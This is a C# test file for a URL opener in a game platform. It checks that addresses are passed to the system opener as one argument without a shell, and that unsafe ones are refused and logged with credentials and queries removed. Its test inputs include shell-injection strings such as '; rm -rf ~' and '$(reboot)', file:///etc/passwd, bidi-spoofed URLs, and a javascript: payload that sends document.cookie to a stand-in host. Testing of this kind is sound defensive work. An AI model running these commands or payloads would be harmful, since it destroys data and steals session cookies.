using System.Diagnostics;
using Rodovia.Platform.Core;
using Rodovia.Platform.Device;
using Rodovia.Tests.Platform.Storage;

namespace Rodovia.Tests.Platform.Device;

/// <summary>Opening an address never goes through a shell: an address is refused, or handed over unchanged as one argument.</summary>
public class AddressOpenerTests : IDisposable
{
    private sealed class FakeStarter : IProcessStarter
    {
        public readonly List<ProcessStartInfo> Started = new();
        public Exception? Failure;

        public void Start(ProcessStartInfo info)
        {
            if (Failure != null) throw Failure;
            Started.Add(info);
        }
    }

    private readonly Log _log = new(toStandardError: false);
    private readonly LogCapture _lines;
    private readonly FakeStarter _starter = new();

    // A PATH of its own, with an opener in it, so the tests do not depend on the machine's.
    private readonly TempFolder _bin = new();
    private readonly string _opener;

    public AddressOpenerTests()
    {
        _lines = new LogCapture(_log);
        _opener = FakeProgram(_bin.Path, SystemAddressOpener.OpenerProgram);
    }

    public void Dispose() => _bin.Dispose();

    private static string FakeProgram(string dir, string name, bool executable = true)
    {
        var path = Path.Combine(dir, name);
        File.WriteAllText(path, "#!/bin/sh\nexit 0\n");
        if (executable && !OperatingSystem.IsWindows()) File.SetUnixFileMode(path, UnixFileMode.UserRead | UnixFileMode.UserWrite | UnixFileMode.UserExecute);
        return path;
    }

    private DeviceServices Device(params string[] storeSchemes)
    {
        var config = BuildConfig.Parse("{ \"device\": { \"storeSchemes\": [" + string.Join(", ", storeSchemes.Select(s => "\"" + s + "\"")) + "] } }");
        return new DeviceServices(_log, config) { Opener = new SystemAddressOpener(_log, _starter, _bin.Path) };
    }

    [Theory]
    [InlineData("https://example.com/skins")]
    [InlineData("http://example.com/a;b")]
    [InlineData("https://example.com/`reboot`")]
    [InlineData("https://example.com/$(reboot)?x=$(id)&y=${HOME}")]
    [InlineData("https://example.com/p?a=1&b=2|tee;x")]
    [InlineData("https://example.com/%20spaced%20")]
    [InlineData("HTTPS://EXAMPLE.COM/Maiusculas")]
    [InlineData("loja://details?id=br.rodovia.skins")]
    public void An_allowed_address_goes_unchanged_as_the_one_argument_of_the_opener(string address)
    {
        Device("loja").OpenAddress(address);
        var info = Assert.Single(_starter.Started);
        Assert.Equal(_opener, info.FileName);
        Assert.False(info.UseShellExecute);
        Assert.Equal(new[] { address }, info.ArgumentList);
        Assert.Equal("", info.Arguments);
        Assert.Empty(_lines.Lines);
    }

    [Theory]
    [InlineData("https://example.com/a b")]
    [InlineData("https://example.com/a\tb")]
    [InlineData("https://example.com/\nrm -rf ~")]
    [InlineData("; rm -rf ~")]
    [InlineData("`reboot`")]
    [InlineData("$(reboot)")]
    [InlineData("example.com")]
    [InlineData("/etc/passwd")]
    [InlineData("file:///etc/passwd")]
    [InlineData("FILE:///etc/passwd")]
    [InlineData("javascript:alert(1)")]
    [InlineData("data:text/html,<script>alert(1)</script>")]
    [InlineData("ftp://example.com/x")]
    [InlineData("loja://details?id=x")]
    [InlineData("https://")]
    [InlineData("")]
    [InlineData("-https://example.com")]
    [InlineData("https://example.com/\u202Egnp.exe")]
    [InlineData("https://\u2066example.com\u2069/")]
    [InlineData("https://example.com/\u202Ax")]
    public void Anything_else_is_refused_with_one_device_line_and_nothing_started(string address)
    {
        Device().OpenAddress(address);
        Assert.Empty(_starter.Started);
        var line = Assert.Single(_lines.Lines);
        Assert.StartsWith("device: refused to open ", line);
    }

    [Fact]
    public void The_refusal_line_leaves_out_credentials_and_the_query()
    {
        Device().OpenAddress("https://ana:segredo@example.com/loja/pagina?codigo=DESCONTO42#topo");
        Assert.Empty(_starter.Started);
        var line = Assert.Single(_lines.Lines);
        Assert.Equal("device: refused to open https://example.com/loja/pagina: it carries user credentials", line);
    }

    [Fact]
    public void A_refused_scheme_is_named_without_the_rest_of_the_address()
    {
        Device().OpenAddress("javascript:fetch('https://x.example/?c='+document.cookie)");
        Assert.Equal("device: refused to open a javascript: address: only http, https and the configured store schemes are opened", Assert.Single(_lines.Lines));
    }

    [Theory]
    [InlineData("file")]
    [InlineData("JavaScript")]
    [InlineData("no scheme")]
    [InlineData("1loja")]
    public void A_dangerous_or_malformed_store_scheme_in_the_configuration_is_ignored_and_said(string scheme)
    {
        var device = Device(scheme);
        Assert.Single(_lines.Lines, l => l.StartsWith("device: device.storeSchemes: ", StringComparison.Ordinal) && l.Contains(scheme));
        device.OpenAddress(scheme + ":///etc/passwd");
        Assert.Empty(_starter.Started);
    }

    public static TheoryData<string, string, bool, string?> Outcomes => new()
    {
        // how, address: whether it was opened, and the address the player is told of when not
        { "started", "https://example.com/skins?c=1", true, null },
        { "refused", "ftp://example.com/x", false, "" },
        { "refused", "https://ana:pw@example.com/loja", false, "https://example.com/loja" },
        { "cannot start", "https://ana:pw@example.com/loja?codigo=DESCONTO42", false, "https://example.com/loja" },
        { "no opener on the path", "https://example.com/loja", false, "https://example.com/loja" },
        { "no opener at all", "https://example.com/loja", false, "https://example.com/loja" },
    };

    [Theory]
    [MemberData(nameof(Outcomes))]
    public void Opening_says_whether_the_address_went_to_the_system_and_names_it_safely_when_not(string how, string address, bool opened, string? told)
    {
        var device = Device();
        if (how == "cannot start") _starter.Failure = new System.ComponentModel.Win32Exception(2, "No such file or directory");
        if (how == "no opener on the path") device.Opener = new SystemAddressOpener(_log, _starter, searchPath: "");
        if (how == "no opener at all") device.Opener = null;
        var heard = new List<string>();
        device.NotOpened += heard.Add;
        Assert.Equal(opened, device.OpenAddress(address));
        Assert.Equal(told == null ? Array.Empty<string>() : new[] { told }, heard);
    }

    [Fact]
    public void An_opener_that_cannot_start_is_said_without_the_address()
    {
        _starter.Failure = new System.ComponentModel.Win32Exception(2, "No such file or directory");
        Device().OpenAddress("https://example.com/segredo?token=abc");
        var line = Assert.Single(_lines.Lines);
        Assert.StartsWith("device: cannot start ", line);
        Assert.DoesNotContain("token", line);
        Assert.DoesNotContain("segredo", line);
    }

    [Fact]
    public void Without_an_opener_a_valid_address_is_said_once()
    {
        var device = new DeviceServices(_log);
        device.OpenAddress("https://example.com/");
        Assert.Equal("device: no way to open addresses on this system", Assert.Single(_lines.Lines));
    }

    [Fact]
    public void The_opener_is_found_once_in_the_absolute_folders_of_path_and_started_by_its_full_path()
    {
        using var here = new TempFolder();
        using var later = new TempFolder();
        // An opener in a relative entry (as the current folder would be) and one that is not executable come first.
        var relative = Path.GetRelativePath(Environment.CurrentDirectory, here.Path);
        FakeProgram(here.Path, SystemAddressOpener.OpenerProgram);
        using var notExecutable = new TempFolder();
        FakeProgram(notExecutable.Path, SystemAddressOpener.OpenerProgram, executable: false);
        var expected = FakeProgram(later.Path, SystemAddressOpener.OpenerProgram);
        var path = string.Join(Path.PathSeparator, "", ".", relative, notExecutable.Path, later.Path);

        Assert.Equal(expected, SystemAddressOpener.Find(SystemAddressOpener.OpenerProgram, path));
        var opener = new SystemAddressOpener(_log, _starter, path);
        opener.Open("https://example.com/a");
        File.Delete(expected);
        opener.Open("https://example.com/b");
        Assert.Equal(new[] { expected, expected }, _starter.Started.Select(i => i.FileName));
    }

    [Fact]
    public void Without_an_opener_on_path_it_is_said_in_one_line()
    {
        using var empty = new TempFolder();
        var opener = new SystemAddressOpener(_log, _starter, "relative/bin" + Path.PathSeparator + empty.Path);
        opener.Open("https://example.com/a");
        opener.Open("https://example.com/b");
        Assert.Empty(_starter.Started);
        Assert.Equal($"device: no {SystemAddressOpener.OpenerProgram} in the folders of PATH; addresses cannot be opened", Assert.Single(_lines.Lines));
    }
}
